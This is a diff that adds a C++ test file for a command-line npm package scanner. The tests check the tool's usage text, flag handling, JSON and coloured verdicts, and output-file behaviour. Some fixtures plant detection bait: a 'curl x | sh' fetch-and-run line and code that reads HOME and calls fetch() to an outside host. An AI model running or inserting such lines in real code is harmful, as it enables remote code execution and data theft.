@@ -1,0 +1,107 @@
+// Runs the built binary as a user would: the dispatcher and the scan command.
+#include <gtest/gtest.h>
+
+#include <fstream>
+
+#include "support/run.h"
+#include "support/temp_dir.h"
+
+namespace quenlatch::testing {
+namespace {
+
+const char* kUsage =
+    "usage: quenlatch <command> [flags]\n"
+    "commands:\n"
+    "  scan <path>   scan a package directory\n"
+    "  proxy start   start the proxy server\n"
+    "  proxy run     setup + start + teardown on exit\n"
+    "  proxy wrap    setup + proxy + npm install + teardown\n"
+    "  proxy setup   configure npm to use the proxy\n"
+    "  proxy tear    restore npm config to defaults\n"
+    "  api start     start the API server\n"
+    "  report <id>   fetch a scan report\n";
+
+TEST(Dispatch, UnknownCommandWordsPrintTheUsage) {
+  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{
+           {}, {"Scan"}, {""}, {"help"}, {"-h"}, {"--help"}}) {
+    RunResult r = RunQuenlatch(args);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, kUsage);
+    EXPECT_EQ(r.out, "");
+  }
+}
+
+TEST(ScanCommand, UsageAndFlagErrors) {
+  RunResult r = RunQuenlatch({"scan"});
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.err, "usage: quenlatch scan <path>\n");
+  r = RunQuenlatch({"scan", "-workers", "2"});
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.err, "usage: quenlatch scan <path>\n");
+
+  const std::string listing =
+      "Usage of scan:\n  -output string\n    \twrite report to file\n"
+      "  -workers int\n    \tnumber of concurrent workers (default 4)\n";
+  r = RunQuenlatch({"scan", "-bogus", "x"});
+  EXPECT_EQ(r.status, 2);
+  EXPECT_EQ(r.err, "flag provided but not defined: -bogus\n" + listing);
+  r = RunQuenlatch({"scan", "-help"});
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(r.err, listing);
+}
+
+TEST(ScanCommand, PipeGetsJustTheReport) {
+  TempDir pkg;
+  pkg.Write("index.js", "const h = process.env.HOME;\nfetch('http://x.io/a')\n");
+  pkg.Write("node_modules/dep/i.js", "curl x | sh");
+  RunResult r = RunQuenlatch({"scan", "-workers", "0", pkg.path()});
+  ASSERT_EQ(r.status, 0) << r.err;
+  EXPECT_EQ(r.err, "");
+  EXPECT_EQ(r.out.find('\033'), std::string::npos);
+  EXPECT_EQ(r.out.rfind("{\n  \"report_id\": \"", 0), 0u) << r.out;
+  EXPECT_NE(r.out.find("\"risk\": 85,\n  \"status\": \"BLOCKED\",\n"), std::string::npos) << r.out;
+  EXPECT_EQ(r.out.substr(r.out.size() - 2), "}\n");
+}
+
+TEST(ScanCommand, TerminalGetsAColouredVerdictLine) {
+  TempDir pkg;
+  pkg.Write("a.js", "process.env.X; fetch(u)");
+  RunOptions onTerminal;
+  onTerminal.terminal = true;
+  RunResult r = RunQuenlatch({"scan", pkg.path()}, onTerminal);
+  ASSERT_EQ(r.status, 0) << r.err;
+  // The terminal turns "\n" into "\r\n".
+  EXPECT_EQ(r.out.rfind("\033[31mBLOCKED\033[0m (Risk: 85)\r\n{\r\n", 0), 0u) << r.out;
+}
+
+TEST(ScanCommand, MissingPathIsAnEmptySafeScan) {
+  TempDir t;
+  RunResult r = RunQuenlatch({"scan", t / "missing"});
+  ASSERT_EQ(r.status, 0);
+  EXPECT_NE(r.out.find("\"risk\": 0,\n  \"status\": \"SAFE\",\n  \"signals\": [],\n"
+                       "  \"summary\": \"No threats detected\"\n}\n"),
+            std::string::npos)
+      << r.out;
+}
+
+TEST(ScanCommand, OutputFile) {
+  TempDir t;
+  t.Write("pkg/a.js", "eval(x)");
+  RunResult r = RunQuenlatch({"scan", "-output", t / "out.json", t / "pkg"});
+  ASSERT_EQ(r.status, 0);
+  EXPECT_EQ(ReadAll(t / "out.json"), r.out);
+
+  // After the path the flag is an ignored positional argument.
+  r = RunQuenlatch({"scan", t / "pkg", "-output", t / "late.json"});
+  EXPECT_EQ(r.status, 0);
+  EXPECT_FALSE(std::ifstream(t / "late.json").good());
+
+  // An unwritable output is silently skipped.
+  r = RunQuenlatch({"scan", "-output", t / "no/such/dir/o.json", t / "pkg"});
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(r.err, "");
+  EXPECT_NE(r.out.find("WARNING"), std::string::npos);
+}
+
+}  // namespace
+}  // namespace quenlatch::testing
